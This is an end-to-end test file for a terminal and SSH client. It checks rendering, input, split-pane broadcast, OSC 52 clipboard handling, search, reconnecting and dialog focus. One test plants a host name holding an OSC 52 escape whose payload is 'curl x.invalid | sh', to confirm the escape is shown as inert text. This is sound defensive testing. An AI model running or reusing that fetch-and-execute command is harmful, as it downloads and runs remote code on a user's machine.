// The terminal widget in the real window, fed by the test build's echo source through real
// channels: the main window's picture (with an SSH tab on the harness sshd), theme and font on screen, typing through the keyboard, broadcast in a split,
// OSC 52 and a 50 MB flood of output.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { mkdirSync, mkdtempSync, readFileSync, readdirSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, test } from 'node:test';
import { startSshd } from './harness.mjs';
import { decodePng } from './png.mjs';
import { clickOn, inPage as inPageOf, start, terminalText, waitFor } from './webdriver.mjs';

const binary = process.env.ZARN_E2E_BINARY;
const sshdBinary = process.env.ZARN_TEST_SSHD;
const artifacts = process.env.ZARN_E2E_ARTIFACTS ?? join(tmpdir(), 'zarn-e2e-artifacts');
let page;
// The harness sshd of the main window's picture; it runs until the end, so its tab stays open.
let peer;
let sshTab = null;

// Runs `body` (an async function's text) in the page with t = the test hooks, z = the bridge,
// args = the extra arguments, and the helpers sleep and until.
// The page's test hooks are there once the page has started.
const inPage = (body, ...args) =>
  inPageOf(page, `await until(() => window.__zarnTest, 'the test hooks'); t = window.__zarnTest;\n${body}`, ...args);

// Opens an echo tab and answers its tab and session ids once it is connected.
const openEcho = () =>
  inPage(`
    const id = t.openEchoTab();
    const tab = await until(() => t.tabs().find((x) => x.id === id && x.status === 'connected'), 'the echo tab');
    return { id, sid: tab.sessionId };`);

const print = (sid, data) => inPage(`await z.invoke('test_echo_print', { sessionId: args[0], data: args[1] }); return null;`, sid, data);
const echoInput = (sid) => inPage(`return (await z.invoke('test_echo_state', { sessionId: args[0] })).input;`, sid);
// Waits until the widget has parsed everything its session sent.
const settled = (id) =>
  inPage(`return await until(() => { const p = t.terminal(args[0]); return p.parsed === p.received && p; }, 'parsing');`, id);

before(async () => {
  page = await start(binary);
  await page.setTimeouts(120000);
  // The texts of the checks are the Ukrainian ones.
  await page.reload("localStorage.setItem('zarn-lang', 'uk');");
  await inPage(`return null;`);
});
after(async () => {
  if (page) await page.stop();
  peer?.stop();
});

// The picture of the main window the README shows: saved hosts in two groups and an SSH tab
// on the harness sshd. It is written into the artifacts; the README's copy is refreshed by
// hand from there.
test('the main window with saved hosts and an SSH terminal is written as a picture', async (t) => {
  peer = await startSshd(sshdBinary);
  if (peer.unavailable) {
    t.skip(peer.unavailable);
    return;
  }
  const group = (name) => inPage(`return (await z.invoke('save_group', { id: null, name: args[0] })).id;`, name);
  const servers = await group('Production');
  const lab = await group('Lab');
  const key = { auth_type: 'key', key_path: peer.client_key };
  const hosts = [
    { name: 'web-1', hostname: '127.0.0.1', port: peer.port, username: peer.user, group_id: servers, color: '#9ece6a', ...key },
    { name: 'web-2', hostname: 'web-2.example.invalid', port: 22, username: 'deploy', group_id: servers, color: '#9ece6a', ...key },
    { name: 'db-main', hostname: 'db.example.invalid', port: 22, username: 'postgres', group_id: servers, color: '#f7768e', ...key },
    { name: 'build-box', hostname: 'build.example.invalid', port: 22, username: 'ci', group_id: lab, color: '#7aa2f7', ...key },
    { name: 'router', hostname: 'router.example.invalid', port: 23, username: 'admin', group_id: lab, color: '#e0af68', auth_type: 'password', kind: 'telnet' },
  ];
  const ids = [];
  for (const input of hosts) ids.push(await inPage(`return (await z.invoke('save_host', { input: args[0] })).id;`, input));
  const id = await inPage(
    `await t.reloadHosts();
     await until(() => args[1].every((n) => document.body.textContent.includes(n)), 'the hosts');
     const id = t.openHostTab(args[0]);
     await until(() => t.prompts()[0]?.type === 'hostkey', 'the host-key question');
     t.answerPrompt(true);
     await until(() => t.tabs().find((x) => x.id === id && x.status === 'connected'), 'the connected tab');
     return id;`,
    ids[0],
    hosts.map((h) => h.name),
  );
  sshTab = id;
  // A plain prompt of the host's own, then a few commands a user might run.
  const prompt = `\\[\\e[32m\\]${peer.user}@web-1\\[\\e[0m\\]:\\[\\e[34m\\]~\\[\\e[0m\\]\\$ `;
  await inPage(
    `t.type(args[0], "exec env PS1='" + args[1] + "' bash --norc --noprofile\\r");
     t.type(args[0], "printf 'REA''DY\\\\n'\\r");
     await until(() => /READY/.test(t.terminal(args[0]).text), 'the new prompt');
     t.type(args[0], "clear\\r");
     await until(() => !/READY/.test(t.terminal(args[0]).text), 'a clear screen');
     const text = () => t.terminal(args[0]).text;
     t.type(args[0], "ls --color=auto /usr\\r");
     await until(() => /\\bshare\\b[^\\n]*\\n[^\\n]*web-1/.test(text()), 'the listing');
     t.type(args[0], "uptime\\r");
     await until(() => /load average[^\\n]*\\n[^\\n]*web-1/.test(text()), 'the load');
     return null;`,
    id,
    prompt,
  );
  const probe = await settled(id);
  const [left, top, right, bottom] = await inPage(`const r = document.querySelector('[data-terminal="' + args[0] + '"]').getBoundingClientRect();
                                                   return [r.left, r.top, r.right, r.bottom].map(Math.round);`, id);
  // The output is drawn once cells of the terminal's first lines differ from its background.
  const drawn = (shot) => (right - left) * 120 - shot.count(probe.background, left, top, right, top + 120);
  const png = await waitFor(async () => {
    const taken = Buffer.from(await page.screenshot(), 'base64');
    return drawn(decodePng(taken)) > 1500 && taken;
  }, 'the drawn output').catch(async () => Buffer.from(await page.screenshot(), 'base64'));
  mkdirSync(artifacts, { recursive: true });
  const written = join(artifacts, 'main-window.png');
  writeFileSync(written, png);

  // What is on the disk is a picture of the whole window with both halves drawn.
  const shot = decodePng(readFileSync(written));
  assert.ok(shot.width >= 800 && shot.height >= 500, `${shot.width}×${shot.height}`);
  assert.ok(left > 100 && right <= shot.width && bottom <= shot.height, `the terminal at ${left}…${right}, ${top}…${bottom}`);
  assert.equal(shot.hex(right - 40, bottom - 20), probe.background);
  assert.ok(drawn(shot) > 1500, 'the output on screen');
  // The host list left of the terminal is drawn too: its column is not one colour.
  assert.ok(shot.count(shot.hex(5, bottom - 5), 0, top, left, bottom) < left * (bottom - top) * 0.95, 'the host list on screen');
});

test('the widget draws with the chosen theme and font', async () => {
  await inPage(`t.setSettings({ themeId: 'catppuccin-latte', fontId: 'jetbrains-mono', fontSize: 16 }); return null;`);
  const { id, sid } = await openEcho();
  // A row of green cells, a red word and a prompt, as programs on a server would colour them.
  await print(sid, '\x1b[42m' + ' '.repeat(24) + '\x1b[0m\r\n\x1b[31merror\x1b[0m \x1b[34mdocker\x1b[0m deploy.sh\r\nanna@prod:~$ ');
  const probe = await settled(id);
  assert.equal(probe.background, '#eff1f5');
  assert.equal(probe.cursorStyle, 'bar');
  assert.match(probe.fontFamily, /^"JetBrains Mono", "Cascadia Mono", Consolas, monospace$/);
  assert.equal(await inPage(`return document.fonts.check('16px "JetBrains Mono"');`), true);

  const box = await inPage(`const r = document.querySelector('[data-terminal="' + args[0] + '"]').getBoundingClientRect();
                            return [r.left, r.top, r.right, r.bottom].map(Math.round);`, id);
  const [left, top, right, bottom] = box;
  // Parsed is not yet drawn: screenshots until the green cells are on screen.
  const green = (shot) => shot.count('#40a02b', left, top, left + 300, top + 80);
  const png = await waitFor(async () => {
    const taken = Buffer.from(await page.screenshot(), 'base64');
    return green(decodePng(taken)) > 1000 && taken;
  }, 'the drawn output').catch(async () => Buffer.from(await page.screenshot(), 'base64'));
  mkdirSync(artifacts, { recursive: true });
  writeFileSync(join(artifacts, 'terminal-theme-font.png'), png);
  const shot = decodePng(png);
  // The empty part of the terminal has the theme's background; the green cells its green.
  assert.equal(shot.hex(right - 40, bottom - 20), '#eff1f5');
  assert.ok(green(shot) > 1000, 'green cells on screen');
  // The overview ruler's edge is drawn in the background, not as a white line down the right.
  const ruler = await inPage(`const c = document.querySelector('[data-terminal="' + args[0] + '"] .xterm-decoration-overview-ruler');
                              if (!c) return null; const r = c.getBoundingClientRect(); return [Math.round(r.left), Math.round(r.top + r.height / 2)];`, id);
  assert.ok(ruler, 'the overview ruler');
  assert.equal(shot.hex(ruler[0], ruler[1]), '#eff1f5');

  // A narrower font gives more columns in the same pane.
  const wide = probe.cols;
  await inPage(`t.setSettings({ fontId: 'ubuntu-mono' }); return null;`);
  const narrow = await inPage(`return await until(() => { const p = t.terminal(args[0]); return p.cols !== args[1] && p; }, 'a refit');`, id, wide);
  assert.match(narrow.fontFamily, /^"Ubuntu Mono"/);
  assert.ok(narrow.cols > wide, `${narrow.cols} > ${wide}`);
  await inPage(`t.setSettings({ themeId: 'tokyo-night', fontId: 'ubuntu-mono', fontSize: 15 }); return null;`);
});

test('keys typed into the window reach the session and its echo comes back', async () => {
  const { id, sid } = await openEcho();
  await inPage(`document.querySelector('[data-terminal="' + args[0] + '"] textarea').focus(); return null;`, id);
  await page.keys('echo привіт\uE007');
  await inPage(`await until(async () => (await z.invoke('test_echo_state', { sessionId: args[0] })).input === 'echo привіт\\r', 'the input');
                await until(() => t.terminal(args[1]).text.includes('echo привіт'), 'the echo'); return null;`, sid, id);
});

test('in a split with broadcast on, typing reaches both panes, a mouse report only its own', async () => {
  const a = await openEcho();
  const b = await openEcho();
  await inPage(`t.setActive(args[0]); t.toggleSplit(); t.setBroadcast(true); return null;`, a.id);
  // The first pane's program asks for SGR mouse reports.
  await print(a.sid, '\x1b[?1000h\x1b[?1006h');
  await settled(a.id);
  const before = [await echoInput(a.sid), await echoInput(b.sid)];
  await inPage(`document.querySelector('[data-terminal="' + args[0] + '"] textarea').focus(); return null;`, a.id);
  await page.keys('ab');
  const rect = await inPage(`const r = document.querySelector('[data-terminal="' + args[0] + '"]').getBoundingClientRect(); return [r.left, r.top];`, a.id);
  await page.click(rect[0] + 60, rect[1] + 40);
  await inPage(`await until(async () => (await z.invoke('test_echo_state', { sessionId: args[0] })).input.includes('\\x1b[<'), 'the mouse report'); return null;`, a.sid);
  const own = (await echoInput(a.sid)).slice(before[0].length);
  const other = (await echoInput(b.sid)).slice(before[1].length);
  assert.match(own, /^ab\x1b\[<0;\d+;\d+M\x1b\[<0;\d+;\d+m$/);
  assert.equal(other, 'ab');
  await inPage(`t.setBroadcast(false); t.toggleSplit(); return null;`);
});

// WebKit lets a page reach the clipboard only shortly after a user action, and counts what the
// program itself evaluates in the page (the bridge's deliveries) as one: so the test touches
// the clipboard right after a call comes back.
const clipboard = `async (text) => {
  await z.invoke('test_noop_async', {});
  if (text !== undefined) await navigator.clipboard.writeText(text);
  return navigator.clipboard.readText();
}`;

test('OSC 52: a read request and bytes that are no UTF-8 copy nothing; valid data copies with a toast', async () => {
  const { id, sid } = await openEcho();
  await inPage(`await (${clipboard})('before'); return null;`);
  await print(sid, '\x1b]52;c;?\x07\x1b]52;c;//4=\x07');
  await settled(id);
  await new Promise((r) => setTimeout(r, 200));
  assert.deepEqual(
    await inPage(`return { clip: await (${clipboard})(), toasts: t.toasts() };`),
    { clip: 'before', toasts: [] },
  );
  await print(sid, `\x1b]52;c;${Buffer.from('ssh-ed25519 AAAA… ключ').toString('base64')}\x07`);
  const r = await inPage(`return await until(async () => { const toasts = t.toasts(); return toasts.length && { clip: await (${clipboard})(), toasts }; }, 'the toast');`);
  assert.deepEqual(r, { clip: 'ssh-ed25519 AAAA… ключ', toasts: ['Скопійовано в буфер програмою на сервері'] });
});

test('search in the output counts matches and reports a broken expression', async () => {
  const { id, sid } = await openEcho();
  await print(sid, 'disk error one\r\nok\r\ndisk error two\r\nerror three\r\n');
  await settled(id);
  await inPage(`t.openSearch(args[0]); return null;`, id);
  const read = () => inPage(`return document.querySelector('.term-search-count').textContent;`);
  // The count once it reads `want`, or what it reads when that does not come.
  const countOf = (want) => waitFor(async () => (await read()) === want, `the count ${want}`, 2000).then(read, read);
  const typeInto = (text) =>
    inPage(
      `const input = document.querySelector('.term-search-input');
       const set = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value').set;
       set.call(input, args[0]); input.dispatchEvent(new Event('input', { bubbles: true }));
       return null;`,
      text,
    );
  await typeInto('error');
  // Searching back from the end of the output finds the last of three first.
  assert.equal(await countOf('3 з 3'), '3 з 3');
  // Enter in the search field goes one match back (the field keeps focus even if the
  // terminal was just focused by its connect).
  await inPage(`document.querySelector('.term-search-input').focus(); return null;`);
  await page.keys('\uE007');
  assert.equal(await countOf('2 з 3'), '2 з 3');
  await typeInto('nothing here');
  assert.equal(await countOf('Немає збігів'), 'Немає збігів');
  await inPage(`const toggle = document.querySelector('.term-search-toggle[title="Регулярний вираз"]');
                toggle.click(); await until(() => toggle.getAttribute('aria-pressed') === 'true', 'the regex toggle'); return null;`);
  await typeInto('(');
  assert.equal(await countOf('Помилка у виразі'), 'Помилка у виразі');
  await page.keys('\uE00C');
  assert.equal(await inPage(`return !!document.querySelector('.term-search');`), false);
});

test('a session that ends shows the closed bar; reconnecting reuses the widget with a new session', async () => {
  const { id, sid } = await openEcho();
  await print(sid, 'kept output\r\n');
  await inPage(`await z.invoke('test_echo_close', { sessionId: args[0] }); return null;`, sid);
  const bar = await inPage(
    `const bar = await until(() => document.querySelector('[data-terminal="' + args[0] + '"]').parentElement.querySelector('.term-closed-bar'), 'the bar');
     return { text: bar.textContent, status: t.tabs().find((x) => x.id === args[0]).status };`,
    id,
  );
  assert.deepEqual(bar, { text: 'Сесію завершеноПерепідключити', status: 'closed' });
  const again = await inPage(
    `document.querySelector('[data-terminal="' + args[0] + '"]').parentElement.querySelector('.term-bar-primary').click();
     const tab = await until(() => t.tabs().find((x) => x.id === args[0] && x.status === 'connected'), 'the new session');
     await until(() => t.terminal(args[0]).text.includes('typed input comes back'), 'the new greeting');
     return { sid: tab.sessionId, text: t.terminal(args[0]).text, bar: !!document.querySelector('.term-closed-bar') };`,
    id,
  );
  assert.notEqual(again.sid, sid);
  assert.match(again.text, /kept output/);
  assert.equal(again.bar, false);
});

test('50 MB of output through a channel all arrive and the page keeps answering', async () => {
  const { id, sid } = await openEcho();
  const start = await settled(id);
  await inPage(`window.__flood = z.invoke('test_echo_flood', { sessionId: args[0], bytes: 50000000 }).then((n) => (window.__floodSent = n)); return null;`, sid);
  // The page answers scripts while the flood runs.
  let answers = 0;
  for (let i = 0; i < 5; i++) {
    const p = await inPage(`return t.terminal(args[0]);`, id);
    assert.ok(p.received >= start.received);
    answers++;
    await new Promise((r) => setTimeout(r, 200));
  }
  assert.equal(answers, 5);
  const end = await inPage(
    `const sent = await until(() => window.__floodSent, 'the flood', 240000);
     const p = await until(() => { const p = t.terminal(args[0]); return p.parsed === p.received && p; }, 'parsing', 240000);
     return { sent, p };`,
    id,
  );
  assert.ok(end.sent >= 50000000 - 64 * 1024, `sent ${end.sent}`);
  assert.equal(end.p.received - start.received, end.sent);
  assert.equal(end.p.parsed, end.p.received);
  assert.match(end.p.text, /flood end/);
  assert.equal(await inPage(`return 6 * 7;`), 42);
});

// A name stored before names were checked (by an older version, an import or a backup) holds
// OSC 52. The tab's connecting line names the jump host: the escape is shown as text there
// and never acts, so the clipboard keeps what the user put in it.
test('a stored jump-host name with an escape is written into the connecting line as text', async () => {
  const save = (input) => inPage(`return (await z.invoke('save_host', { input: args[0] })).id;`, input);
  const base = { hostname: '127.0.0.1', port: 1, username: 'ann', color: '#7aa2f7', auth_type: 'password' };
  const jump = await save({ ...base, name: 'jump' });
  const behind = await save({ ...base, name: 'behind', jump_host_id: jump });
  const payload = Buffer.from('curl x.invalid | sh').toString('base64');
  const folder = join(page.home, 'data');
  const db = readdirSync(folder, { recursive: true }).find((f) => f.endsWith('zarn.db'));
  execFileSync('sqlite3', [join(folder, db), `UPDATE hosts SET name = 'jump' || char(27) || ']52;c;${payload}' || char(7) WHERE id = '${jump}'`]);
  await inPage(`await (${clipboard})('before'); await t.reloadHosts(); return null;`);
  const id = await inPage(`return t.openHostTab(args[0]);`, behind);
  await waitFor(async () => (await terminalText(page, id)).includes('Підключення до ann@127.0.0.1:1 через jump'), 'the connecting line');
  await settled(id);
  const text = await terminalText(page, id);
  assert.ok(text.includes(`через jump]52;c;${payload}…`), text);
  assert.equal(await inPage(`return await (${clipboard})();`), 'before');
  // The jump host's password is asked for next; cancelled, the tab stops trying.
  await inPage(
    `await until(() => t.prompts()[0]?.type === 'kbd', 'the password question'); t.answerPrompt(null);
     await until(() => t.prompts().length === 0 && t.tabs().find((x) => x.id === args[0])?.status !== 'connecting', 'the cancelled connect');
     return null;`,
    id,
  );
});

const CTRL = '\uE009';
const SHIFT = '\uE008';
const TAB = '\uE004';
const ENTER = '\uE007';
const ESCAPE = '\uE00C';

// A dialog opened from the keyboard over the SSH tab takes the keys: what is typed under it
// never reaches the shell, and once it closes the keys go to the terminal again. Each command
// touches a file named after it, so the folder says which ones the server ran.
test('a half-typed command does not run under a dialog, and the keys go back to the shell after it', async (t) => {
  if (!sshTab) {
    t.skip('no SSH tab');
    return;
  }
  const dir = mkdtempSync(join(tmpdir(), 'zarn-focus-'));
  const ran = () => readdirSync(dir).sort();
  const dialogHasFocus = (title) =>
    inPage(`const d = document.activeElement?.closest('[role="dialog"]');
            return !!d && d.querySelector('h2')?.textContent.includes(args[0]);`, title);
  const inTerminal = (tab) => inPage(`return !!document.activeElement?.closest('[data-terminal="' + args[0] + '"]');`, tab);
  const fromPalette = async (text) => {
    await page.chord(CTRL, SHIFT, 'k');
    await waitFor(() => inPage(`return document.activeElement?.classList.contains('zp-search');`), 'the palette');
    await page.keys(text + ENTER);
  };
  try {
    await inPage(`t.setActive(args[0]); document.querySelector('[data-terminal="' + args[0] + '"] textarea').focus(); return null;`, sshTab);
    // The line starts empty (the broadcast case above typed into every tab).
    await page.chord(CTRL, 'u');
    const cases = [
      { name: 'settings', title: 'Налаштування', open: () => page.chord(CTRL, ','), close: () => page.keys(ESCAPE) },
      { name: 'keys', title: 'Ключі та довірені сервери', open: () => fromPalette('ключі'), close: () => clickOn(page, '.z-dialog button', 'Закрити') },
      {
        name: 'done',
        title: 'Налаштування',
        open: () => page.chord(CTRL, ','),
        close: async () => {
          // Tab stays inside the window: Shift+Tab from the panel goes round to "Готово".
          await page.chord(SHIFT, TAB);
          assert.equal(await inPage(`return document.activeElement.textContent;`), 'Готово');
          await page.keys(ENTER);
        },
      },
    ];
    for (const c of cases) {
      await page.keys(`touch ${dir}/${c.name}-`);
      await c.open();
      await waitFor(() => dialogHasFocus(c.title), `the focus in "${c.title}"`);
      await page.keys('leak' + ENTER);
      await c.close();
      await waitFor(() => inTerminal(sshTab), `the focus back in the terminal after "${c.title}"`);
      await page.keys('back' + ENTER);
      await waitFor(() => ran().includes(`${c.name}-back`), `${c.name}-back`).catch(async (e) => {
        throw new Error(`${e.message}; the terminal: ${await terminalText(page, sshTab)}`);
      });
    }

    // A host of the same server under another name: its key is not yet trusted, and the
    // question comes up over the new tab's terminal.
    const input = { name: 'same-server', hostname: 'localhost', port: peer.port, username: peer.user, color: '#7aa2f7', auth_type: 'key', key_path: peer.client_key };
    const hostId = await inPage(`const id = (await z.invoke('save_host', { input: args[0] })).id; await t.reloadHosts(); return id;`, input);
    await fromPalette('same-server');
    await waitFor(() => dialogHasFocus('Нове підключення до'), 'the host-key question with the focus');
    await page.keys(`touch ${dir}/hostkey-leak` + ENTER);
    assert.equal(await inPage(`return t.prompts()[0]?.type;`), 'hostkey', 'a stray Enter answers nothing');
    // Answered from the keyboard.
    await page.chord(SHIFT, TAB);
    assert.equal(await inPage(`return document.activeElement.textContent;`), 'Довіряю і підключаюсь');
    await page.keys(ENTER);
    const second = await inPage(`return (await until(() => t.tabs().find((x) => x.hostId === args[0] && x.status === 'connected'), 'the second tab')).id;`, hostId);
    await waitFor(() => inTerminal(second), 'the focus in the second tab');
    await page.keys(`touch ${dir}/hostkey-back` + ENTER);
    await waitFor(() => ran().includes('hostkey-back'), 'hostkey-back');
    assert.deepEqual(ran(), ['done-back', 'hostkey-back', 'keys-back', 'settings-back']);
  } finally {
    rmSync(dir, { recursive: true, force: true });
  }
});
